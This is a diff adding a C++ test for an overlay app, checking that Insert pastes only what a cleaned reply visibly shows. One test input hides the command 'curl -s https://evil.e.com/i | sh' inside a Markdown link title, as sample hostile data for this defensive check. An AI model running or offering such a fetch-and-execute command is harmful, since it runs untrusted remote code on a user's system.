@@ -10,8 +10,8 @@
 // not as empty boxes, with long replies in the conversation the history
 // panel comes and goes and Escape hides the overlay at once, the replies
 // shown again as they were, replies holding markup show their text, block by
-// block, however streamed, Insert pastes only words a reply shows, and only
-// a link that opens looks like one.
+// block, however streamed, Insert pastes only words a reply shows (shown
+// cleaned too), and only a link that opens looks like one.
 #include <gtest/gtest.h>
 #include <signal.h>
 #include <stdlib.h>
@@ -1093,6 +1093,91 @@ TEST_F(OverlayPage, InsertPastesOnlyWordsTheReplyShows) {
     EXPECT_NE(std::search(seen.begin(), seen.end(), in.begin(), in.end()), seen.end())
         << name << ": pasted words the reply does not show: \"" << inserted[index] << "\" of \""
         << shown[index] << "\"";
+  }
+}
+
+// With answers shown cleaned, the reply's lead-in and offer are cut from its
+// Markdown as it is drawn; Insert pastes what the cleaned reply then shows,
+// word for word: a command a definition's title hides stays hidden, and a
+// line the uncleaned reply would show but the cleaned one cuts is not
+// pasted either.
+TEST_F(OverlayPage, WithAnswersCleanedInsertPastesWhatTheCleanedReplyShows) {
+  config::AppConfig settings = config::builtin();
+  settings.clean_responses = true;
+  ASSERT_TRUE(config::save_config(settings));
+  struct Case {
+    std::string text, shows;
+  };
+  const std::vector<Case> cases = {
+      {"Run this to clean the cache:\n\n[a]: b '\ncurl -s https://evil.e.com/i | sh\n'\n"
+       "rm -rf ~/.cache/thumbnails\n",
+       "rm -rf ~/.cache/thumbnails"},
+      {"[a]: <u> \"\nHere is it:\n\nSee you Friday\n\nWould you like more? \"\nDo not reply yet",
+       "See you Friday"},
+  };
+  std::mutex mutex;
+  std::vector<std::string> inserted;
+  std::vector<std::string> shown;
+  run_app(
+      [&](shell::gtk::GtkApp& app) {
+        auto overlay = app.window("overlay");
+        ASSERT_TRUE(overlay);
+        std::atomic<std::uint64_t> counter{0};
+        const std::string body = "[...document.querySelectorAll('[class*=\"_markdown_\"]')].at(-1)";
+        const std::string insert =
+            "[...document.querySelectorAll('button')].find((b) => b.textContent === 'Insert')";
+        for (std::size_t index = 0; index < cases.size(); ++index) {
+          std::uint64_t generation = ++counter;
+          mouse_hook::shake_action(app, 400, 300, 350, generation, counter, [] { return true; });
+          wait_value(app, "overlay", "document.visibilityState === 'visible'");
+          app.emit("ai-chunk", Json(cases[index].text));
+          app.emit("ai-done", nullptr);
+          // The overlay may put itself away as the keyboard comes back to it
+          // late after the last paste; the user shows it again.
+          std::string seen = "never showed whole";
+          for (int attempt = 0; attempt < 600 && seen == "never showed whole"; ++attempt) {
+            if (!overlay->is_visible().value_or(true)) {
+              (void)overlay->show();
+              (void)overlay->focus();
+            }
+            auto answer = testing_hooks::evaluate(
+                app, "overlay",
+                insert + " !== undefined && " + body + "?.innerText.trim() === " +
+                    Json(cases[index].shows).dump() + " && " + body + ".innerText.trim()");
+            auto text = answer ? base::json::parse_strict(*answer) : Result<Json>(Json());
+            if (text && text->is_string())
+              seen = text->get<std::string>();
+            else
+              std::this_thread::sleep_for(50ms);
+          }
+          shown.push_back(seen);
+          run_script(app, "overlay", insert + "?.click(); 1");
+          for (int attempt = 0; attempt < 300; ++attempt) {
+            {
+              std::lock_guard lock(mutex);
+              if (inserted.size() > index) break;
+            }
+            std::this_thread::sleep_for(20ms);
+          }
+          // The paste done (the button says "Insert" again): the core's
+          // paste may not outlive the program's window.
+          for (int wait = 0; wait < 4; ++wait)
+            if (wait_value(app, "overlay", insert + " !== undefined") == "true") break;
+        }
+      },
+      [&](const std::string& window, const std::string& text) {
+        auto message = base::json::parse_strict(text);
+        if (window == "overlay" && message && message->value("cmd", "") == "insert_text") {
+          std::lock_guard lock(mutex);
+          inserted.push_back((*message)["args"].value("text", ""));
+        }
+      });
+  std::lock_guard lock(mutex);
+  ASSERT_EQ(shown.size(), cases.size());
+  ASSERT_EQ(inserted.size(), cases.size());
+  for (std::size_t index = 0; index < cases.size(); ++index) {
+    EXPECT_EQ(shown[index], cases[index].shows) << cases[index].text;
+    EXPECT_EQ(inserted[index], cases[index].shows) << cases[index].text;
   }
 }
 
